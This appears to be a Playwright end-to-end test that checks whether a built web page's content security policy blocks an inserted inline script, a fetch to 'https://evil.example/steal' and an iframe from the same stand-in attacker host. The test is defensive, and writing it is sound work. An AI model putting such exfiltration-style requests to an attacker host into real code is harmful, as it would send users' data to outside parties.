import { openApp, resetSim } from './helpers';
import { expect, test } from './journey_test';

test.beforeEach(async ({ request }) => {
  await resetSim(request);
});

test('the built page runs under its content security policy: no inline script, no foreign request or frame', async ({
  page,
}) => {
  const violations: string[] = [];
  await page.exposeFunction('__cspViolation', (d: string) => violations.push(d));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) =>
      (window as unknown as { __cspViolation(d: string): void }).__cspViolation(
        `${e.effectiveDirective} ${e.blockedURI}`,
      ),
    );
  });
  await openApp(page);
  await expect(page.getByRole('link', { name: '帮助中心' })).toBeAttached();
  // the app itself starts without breaking its own policy (the operator's rich text carries an
  // inline handler, which the sanitiser drops before any document with a policy sees it)
  expect(violations).toEqual([]);
  violations.length = 0;

  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { __inline?: number };
    const s = document.createElement('script');
    s.textContent = 'window.__inline = 1';
    document.head.appendChild(s);
    let fetched = 'sent';
    try {
      await fetch('https://evil.example/steal');
    } catch {
      fetched = 'blocked';
    }
    const frame = document.createElement('iframe');
    frame.src = 'https://evil.example/frame';
    document.body.appendChild(frame);
    await new Promise((r) => setTimeout(r, 300));
    frame.remove();
    return { inline: w.__inline ?? 0, fetched };
  });
  expect(outcome).toEqual({ inline: 0, fetched: 'blocked' });
  await expect
    .poll(() => violations.map((v) => v.split(' ')[0]).sort())
    .toEqual(['connect-src', 'frame-src', 'script-src-elem']);
});
